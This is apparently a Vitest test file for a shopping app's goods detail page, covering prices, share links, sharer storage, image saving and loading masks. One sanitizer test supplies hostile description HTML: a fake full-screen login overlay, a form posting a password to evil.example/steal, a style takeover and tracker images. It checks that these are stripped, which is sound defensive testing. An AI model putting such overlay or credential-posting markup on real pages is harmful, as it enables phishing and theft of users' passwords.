/*
 * Drives the goods detail page inside the mounted app and checks what the buyer reads and what the
 * app asks of the server and the device. Most tests go through `open`, which builds a new sandbox
 * server, queues scripted replies, mounts the app at a url with a given storage and lets the first
 * requests settle. A test then taps by visible text or fires a hook, and reads the outcome from
 * the `TestApp`: requests, device calls, storage and page stack. The clock is faked, so delayed
 * replies and timers move when a test advances them.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { defineComponent, h } from 'vue'
import { advance, flush, mountApp, tapText, type TestApp } from '../helpers/app'
import { BUYER } from '../helpers/buyer'
import { top } from '../helpers/kit'
import { appMaskUp, loadingShown, maskGone, toastTexts } from '../helpers/notices'
import { createSandbox } from '../../server/app'
import { callHook } from '../../src/runtime/stack'
import { navigateTo, showLoading } from '../../src/runtime'
import { setTransport } from '../../src/platform/http'
import { settings } from '../../src/config/settings'
import { pressPreviewAction } from '../../src/platform/media'

type Json = Record<string, unknown>
/**
 * Trailing slashes go because the expected links add a path that starts with one; a double slash
 * would make the comparison fail.
 */
const SITE = settings.PUBLIC_SITE.replace(/\/+$/, '')
/**
 * The confirm page is replaced by one paragraph, because these tests check the route and query it
 * is opened with, not its content.
 */
const confirmStub = defineComponent({ setup: () => () => h('p', '确认订单页') })

/**
 * `storage` replaces the buyer's keys and is not merged with them: leaving it out gives BUYER,
 * while `{}` means a store with nothing in it. Tests that change one key therefore spread BUYER
 * first.
 */
async function open(url: string, opts: { storage?: Json; scripts?: Json[] } = {}): Promise<TestApp> {
  const sandbox = createSandbox({ origin: 'http://sandbox.test', quiet: true })
  // Scripts have to be posted before the mount, since the page sends its requests as it opens.
  if (opts.scripts?.length) await sandbox.fetch('http://sandbox.test/__sandbox/script', { method: 'POST', body: JSON.stringify(opts.scripts), headers: { 'content-type': 'application/json' } })
  const t = await mountApp({ url, storage: opts.storage ?? BUYER, sandbox, pages: { 'pages/zysc/member/order': confirmStub } })
  await flush()
  return t
}

/**
 * The three prices differ so that the text on screen tells which one was picked. `img` holds
 * several addresses in one comma-separated string, and the description has one web link and one
 * script link to tell apart. The key `descrition` is spelled as the reply carries it.
 */
const GOODS = {
  id: 20101,
  title: '自营 竹纤维洗碗巾',
  img: 'http://sandbox.test/img/a.svg,http://sandbox.test/img/b.svg,http://sandbox.test/img/c.svg',
  price: 12.9,
  memberPrice: 9.9,
  originalPrice: 19.9,
  commissionPrice: 0.08,
  sales: 15320,
  buyReason: '不沾油，吸水快干',
  descrition: '<p>产地直发</p><p><a href="https://www.example.com/origin">产地介绍</a> <a href="javascript:void(0)">别点</a></p>',
}
/**
 * `over` is spread last, so its fields win over GOODS. It changes the goods only; reply options
 * such as `delay` go beside `path`, as the loading tests do.
 */
const find = (over: Json = {}) => ({ path: '/goods/find', data: { ...GOODS, ...over } })
const DETAIL = '/pages/zysc/index/commoditydetail?ordersId=20101'
/**
 * Lists attempts to write the clipboard, including refused ones, so a test for success also needs
 * the toast.
 */
const copied = (t: TestApp) => t.calls().filter((c) => c.api === 'setClipboard').map((c) => c.args[0])
const pictures = () => [...document.querySelectorAll<HTMLImageElement>('img[alt^="商品图片"]')]

beforeEach(() => {
  // With `shouldAdvanceTime` off the fake clock does not follow real time, which lets tests check
  // a limit to the millisecond, such as 499 against 500.
  vi.useFakeTimers({ shouldAdvanceTime: false })
})

describe('mall goods detail', () => {
  // The stored text "undefined" counts as no relation, just like an empty one: price 12.9 is shown
  // as ￥12.90 and the link names no inviter. A real relation id selects memberPrice 9.9, shown as
  // ￥9.90, and goes into the link ahead of `ordersId`.
  it.each([
    [{}, '￥12.90', `${SITE}/pages/zysc/index/commoditydetail?ordersId=20101`],
    [{ relationId: 'undefined' }, '￥12.90', `${SITE}/pages/zysc/index/commoditydetail?ordersId=20101`],
    [{ relationId: '' }, '￥12.90', `${SITE}/pages/zysc/index/commoditydetail?ordersId=20101`],
    [{ relationId: '2701883921' }, '￥9.90', `${SITE}/pages/zysc/index/commoditydetail?userByinvitationId=2701883921&ordersId=20101`],
  ])('with %o the price reads %s and the share text links %s', async (keys, price, link) => {
    const t = await open(DETAIL, { storage: { ...BUYER, ...keys }, scripts: [find()] })
    expect(t.requests('/goods/find').map((r) => r.query)).toEqual([{ id: '20101' }])
    expect(t.text()).toContain(`${price}￥19.90`)
    expect(t.text()).toContain('已售15320件')
    await tapText('文案分享')
    // `slice(1)` drops the currency sign, so ￥12.90 is expected as 12.90元 in the copied text.
    // Comparing the whole list also proves that one tap copies once.
    expect(copied(t)).toEqual([['自营 竹纤维洗碗巾', `【在售价】${price.slice(1)}元`, '【必买理由】不沾油，吸水快干', `下单链接：${link}`].join('\n')])
    expect(toastTexts()).toContain('复制成功')
    expect(t.text()).not.toContain('undefined')
  })

  it('"立即购买" opens the confirm page with the goods and no sharer, and leaves this goods as the return route', async () => {
    const t = await open(DETAIL, { scripts: [find()] })
    await tapText('立即购买')
    // The sharer key is expected in the query even when there is no sharer; it is then empty
    // rather than absent.
    expect(top(t)).toEqual(expect.objectContaining({ route: 'pages/zysc/member/order', query: { id: '20101', userByinvitationId: '' } }))
    expect(t.storage.get('href')).toBe('/pages/zysc/index/commoditydetail?ordersId=20101')
  })

  // The columns are the name, extra query, stored sharer, sharer sent on and sharer left in
  // storage. In the second row Q9 from the query is sent and S1 stays stored for a later page; in
  // the third the text "undefined" is neither sent nor kept.
  it.each([
    ['a stored sharer, used once', '', 'S1', 'S1', ''],
    ['the query before the store', '&userByinvitationId=Q9', 'S1', 'Q9', 'S1'],
    ['a stored "undefined"', '', 'undefined', '', ''],
  ])('%s', async (_, query, stored, sent, left) => {
    const t = await open(DETAIL + query, { storage: { ...BUYER, userByinvitationId: stored }, scripts: [find()] })
    await tapText('立即购买')
    expect(top(t)?.query.userByinvitationId).toBe(sent)
    expect(t.storage.get('userByinvitationId')).toBe(left)
  })

  it('a stored sharer is gone for the next detail opened without one', async () => {
    // Nothing is bought on this first page, yet S1 must not reach the second one. The stored
    // sharer is thus used up by opening a detail, not by buying.
    const t = await open(DETAIL, { storage: { ...BUYER, userByinvitationId: 'S1' } })
    navigateTo('/pages/zysc/index/commoditydetail?ordersId=20102')
    await flush()
    // The search is limited to the current page, because the detail opened first has a button with
    // the same text.
    await tapText('立即购买', t.page()!)
    expect(top(t)?.query).toEqual({ id: '20102', userByinvitationId: '' })
  })

  it('a buyer whose login went meanwhile is sent to log in, back to the mall home afterwards', async () => {
    const t = await open(DETAIL)
    // The id is cleared after the page has opened; without one at opening the buyer would land on
    // the home tab, as the next test shows.
    t.storage.set('userId', '')
    await tapText('立即购买')
    expect(top(t)?.route).toBe('pages/login/index')
    expect(t.storage.get('href')).toBe('/pages/zysc/index/index')
  })

  it('a buyer without a stored user id is sent to the home tab', async () => {
    const t = await open(DETAIL, { storage: {} })
    // The whole stack is compared, so the detail page must not remain underneath the home tab.
    expect(t.stack().map((s) => s.route)).toEqual(['pages/index/index'])
  })

  it('shows every picture and previews from the tapped one', async () => {
    const t = await open(DETAIL, { scripts: [find()] })
    expect(pictures().map((p) => p.getAttribute('src'))).toEqual(['http://sandbox.test/img/a.svg', 'http://sandbox.test/img/b.svg', 'http://sandbox.test/img/c.svg'])
    pictures()[1].click()
    await flush()
    // The preview receives the full list plus a zero-based index, so the second picture is 1.
    expect(t.calls().filter((c) => c.api === 'previewImage').map((c) => c.args)).toEqual([[['http://sandbox.test/img/a.svg', 'http://sandbox.test/img/b.svg', 'http://sandbox.test/img/c.svg'], 1]])
  })

  // The expected api names show how far the save got. A failure under the picture's address stops
  // it at the read, and one under `album` stops it at the write; neither may produce the success
  // toast.
  it.each([
    ['reads the pressed picture and saves its local copy', {}, ['getImageInfo', 'saveImageToPhotosAlbum'], ['图片保存成功']],
    ['says nothing when the picture cannot be read', { downloads: { 'http://sandbox.test/img/c.svg': 'fail' as const } }, ['getImageInfo'], []],
    ['says nothing when the album refuses it', { downloads: { album: 'fail' as const } }, ['getImageInfo', 'saveImageToPhotosAlbum'], []],
  ])('the preview\'s long-press "保存图片" %s', async (_, device, apis, toasts) => {
    const t = await open(DETAIL, { scripts: [find()] })
    Object.assign(t.device, device)
    pictures()[0].click()
    await flush()
    // The preview was opened on picture 0 but the press is on index 2, so finding c.svg below
    // proves that the pressed picture is saved, not the tapped one.
    expect(pressPreviewAction('保存图片', 2)).toBe(true)
    await flush()
    const saving = t.calls().filter((c) => c.api === 'getImageInfo' || c.api === 'saveImageToPhotosAlbum')
    expect(saving.map((c) => c.api)).toEqual(apis)
    // `every` would also pass on an empty list; the check of the api names just above rules that
    // out.
    expect(saving.every((c) => c.args[0] === 'http://sandbox.test/img/c.svg')).toBe(true)
    expect(toastTexts().filter((x) => x === '图片保存成功')).toEqual(toasts)
  })

  it('a save that ends after the buyer opened another page toasts nothing there', async () => {
    const t = await open(DETAIL, { scripts: [find()] })
    pictures()[0].click()
    await flush()
    // There is no flush between the press and the navigation, so the save is still running when
    // the page changes. It must finish all the same; only its toast is held back.
    pressPreviewAction('保存图片')
    navigateTo('/pages/zysc/member/order')
    await flush()
    expect(t.calls().filter((c) => c.api === 'saveImageToPhotosAlbum').map((c) => c.args)).toEqual([['http://sandbox.test/img/a.svg']])
    expect(toastTexts()).not.toContain('图片保存成功')
  })

  it('without pictures, selling point or description the rest is still drawn', async () => {
    // Splitting an empty string at commas gives one empty entry, not none, so the page must not
    // draw a picture for it.
    const t = await open(DETAIL, { scripts: [find({ img: '', buyReason: '', descrition: '' })] })
    expect(pictures()).toEqual([])
    expect(t.text()).toContain('自营 竹纤维洗碗巾')
    expect(t.text()).toContain('必买理由')
    // The description's heading disappears with its content, whereas the selling point's label
    // stays, both on the page and as the third line of the shared text.
    expect(t.text()).not.toContain('宝贝详情')
    await tapText('立即分享')
    expect(String(copied(t)[0]).split('\n')[2]).toBe('【必买理由】')
  })

  // Each `arrange` makes only the goods request fail: the first by a reply with an error status,
  // the second by a rejection like the one fetch gives when the connection is lost. Other requests
  // still reach the sandbox.
  it.each([
    ['a refused reply', (t: TestApp) => t.script({ path: '/goods/find', status: 1, msg: '商品不存在' })],
    ['a lost reply', (t: TestApp) => setTransport((input, init) => (String(input).includes('/goods/find') ? Promise.reject(new TypeError('Failed to fetch')) : t.sandbox.fetch(input, init)))],
  ])('after %s the body shows the price 0 and the mask goes', async (_, arrange) => {
    // Starts on another page because `arrange` needs a mounted app and must run before the detail
    // page sends its request.
    const t = await open('/pages/index/index', { storage: BUYER })
    await arrange(t)
    navigateTo(DETAIL)
    await flush()
    await maskGone()
    expect(t.page()!.querySelector('[role=status]')).toBeNull()
    // No goods arrived, so the price falls back to 0 and is drawn as ￥0.00; the server's message
    // is kept off the page.
    expect(t.text()).toContain('￥0.00')
    expect(t.text()).toContain('立即购买')
    expect(t.text()).not.toContain('商品不存在')
  })

  it('without a goods id nothing loads, no body and no mask', async () => {
    const t = await open('/pages/zysc/index/commoditydetail')
    expect(t.requests('/goods/find')).toEqual([])
    expect(t.text()).not.toContain('立即购买')
    expect(loadingShown()).toBe(false)
  })

  it('a link in the description opens in the system browser half a second after the tap; other links do nothing', async () => {
    const t = await open(DETAIL, { scripts: [find()] })
    // A function, not a stored list, so that each check reads the calls made up to that moment.
    const opened = () => t.calls().filter((c) => c.api === 'openURL').map((c) => c.args[0])
    // The script link is tapped first; had it opened anything, the final list would hold more than
    // the one web address.
    await tapText('别点')
    await tapText('产地介绍')
    await advance(499)
    expect(opened()).toEqual([])
    await advance(1)
    expect(opened()).toEqual(['https://www.example.com/origin'])
    expect(top(t)?.route).toBe('pages/zysc/index/commoditydetail')
  })

  it('the description is drawn under the rich-text policy: nothing in it restyles, covers, submits or fetches', async () => {
    // Each piece tries something different: a style sheet for the whole page, a fixed layer over
    // the app, a form that posts elsewhere, and extra downloads through `srcset` and a background
    // image.
    const descrition = [
      '<p>产地直发</p>',
      '<style>*{background:red!important}.mall-detail__bar{display:none!important}</style>',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">请重新登录<a href="https://evil.example/login">去登录</a></div>',
      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>确定</button></form>',
      '<img src="https://img.example/d.png" srcset="https://tracker.example/d.png 2x" style="background:url(https://tracker.example/bg.png)">',
    ].join('')
    const t = await open(DETAIL, { scripts: [find({ descrition })] })
    // The query stays within the description's box, since the page around it has buttons and
    // classes of its own.
    const box = t.page()!.querySelector<HTMLElement>('.mall-detail__html')!
    expect(box.textContent).toContain('请重新登录')
    // Tags and attributes are removed but the text inside the layer stays, as the check before
    // this one shows. The image keeps its `src` and gains `loading="lazy"`, which the markup did
    // not have.
    expect(box.querySelectorAll('style, form, input, button, [style], [class], [srcset]')).toHaveLength(0)
    expect([...box.querySelectorAll('img')].map((i) => [i.getAttribute('src'), i.getAttribute('loading')])).toEqual([['https://img.example/d.png', 'lazy']])
    // its link is still a link of the description: the system browser, never the app's window
    await tapText('去登录')
    await advance(500)
    expect(t.calls().filter((c) => c.api === 'openURL').map((c) => c.args[0])).toEqual(['https://evil.example/login'])
    expect(t.stack().map((s) => s.route)).toEqual(['pages/zysc/index/commoditydetail'])
  })

  it('draws its own loading sign while the goods request is out, and the body once it is answered', async () => {
    const t = await open(DETAIL, { scripts: [{ ...find(), delay: 3000 }] })
    // This sign belongs to the page and is looked up inside it; the app-wide mask is checked
    // separately in the next test.
    const status = () => t.page()!.querySelector('[role=status]')
    expect(status()?.textContent).toContain('加载中...')
    expect(t.text()).not.toContain('立即购买')
    await advance(3000)
    expect(status()).toBeNull()
    expect(t.text()).toContain('立即购买')
  })

  it('its answered request closes its own loading mask only, not one opened after it', async () => {
    await open(DETAIL, { scripts: [{ ...find(), delay: 3000 }] })
    expect(appMaskUp()).toBe(true)
    // Opened while the goods request is still out. When the reply arrives after 3000 ms, the page
    // must close its own mask and leave this one up with its text.
    const later = showLoading('提交中...')
    // the reply, and any closing transition
    await advance(4000)
    expect(appMaskUp()).toBe(true)
    expect(document.querySelector('.van-toast--loading')?.textContent).toContain('提交中...')
    later.close()
    await maskGone()
  })

  // The third column performs the copy. For the title it sends a touchstart with no touchend and
  // lets 600 ms pass, which counts as a long press.
  it.each([
    ['the long press on the title', async () => {
      const title = [...document.querySelectorAll('h1')].find((e) => e.textContent === '自营 竹纤维洗碗巾')!
      title.dispatchEvent(new Event('touchstart', { bubbles: true }))
      await advance(600)
    }],
    ['"文案分享"', () => tapText('文案分享')],
    ['"立即分享"', () => tapText('立即分享')],
  ])('a refused clipboard write after %s shows no "复制成功"', async (_, copyBy) => {
    const t = await open(DETAIL, { scripts: [find()] })
    t.device.clipboardDenied = true
    await copyBy()
    await flush()
    // One attempt was made and the device refused it, so the toast has to depend on the result of
    // the write, not on the tap.
    expect(copied(t)).toHaveLength(1)
    expect(t.device.clipboard).toBe('')
    expect(toastTexts()).not.toContain('复制成功')
  })

  it('a long press on the title copies it', async () => {
    const t = await open(DETAIL, { scripts: [find()] })
    const title = [...document.querySelectorAll('h1')].find((e) => e.textContent === '自营 竹纤维洗碗巾')!
    title.dispatchEvent(new Event('touchstart', { bubbles: true }))
    await advance(600)
    expect(copied(t)).toEqual(['自营 竹纤维洗碗巾'])
    expect(toastTexts()).toContain('复制成功')
  })

  it('the menu button opens the menu; its entries switch tabs', async () => {
    const t = await open(DETAIL)
    expect(t.stack()[0].bar).toBe('transparent')
    // The hook is called directly with index 0 to stand for a press on the navigation bar's first
    // button.
    callHook(t.top(), 'navigationBarButtonTap', { index: 0 })
    await flush()
    await tapText('个人中心')
    expect(t.stack().map((s) => s.route)).toEqual(['pages/user/index'])
  })

  it('"首页" opens the mall home', async () => {
    const t = await open(DETAIL)
    await tapText('首页')
    expect(top(t)?.route).toBe('pages/zysc/index/index')
  })

  // With the invitation flag at 0 and no image, the old values stay in storage. The gender is
  // turned into a number: "2" becomes 2, and the unreadable "x" becomes 0.
  it.each([
    [{ isInvitation: 1, imageUrl: 'http://x/a.png', gender: '2' }, { isInvitation: 1, imageUrl: 'http://x/a.png', gender: 2 }],
    [{ isInvitation: 0, imageUrl: '', gender: 'x' }, { isInvitation: 'kept', imageUrl: 'kept', gender: 0 }],
  ])('the profile refresh stores %o as %o', async (user, stored) => {
    // Both keys start as "kept", so a value left alone can be told from one written by the
    // refresh.
    const t = await open(DETAIL, {
      storage: { ...BUYER, isInvitation: 'kept', imageUrl: 'kept' },
      scripts: [{ path: '/user/10001', data: { ...user, invitation: 'INV', grade: '0.6', pdd: 'P1', jd: 'J1', phone: '13800138000', nickName: '小禾', relationId: 'R7' } }],
    })
    expect({ isInvitation: t.storage.get('isInvitation'), imageUrl: t.storage.get('imageUrl'), gender: t.storage.get('gender') }).toEqual(stored)
    // Several storage keys differ from the reply's names: `invitation` is stored as `relation`,
    // `pdd` as `pddpid`, `jd` as `jdpid` and `phone` as `mobile`.
    expect(['relation', 'grade', 'pddpid', 'jdpid', 'mobile', 'nickName', 'relationId'].map((k) => t.storage.get(k))).toEqual(['INV', '0.6', 'P1', 'J1', '13800138000', '小禾', 'R7'])
    // this page keeps the price of the relation it opened with
    expect(t.text()).toContain('￥12.90')
  })
})
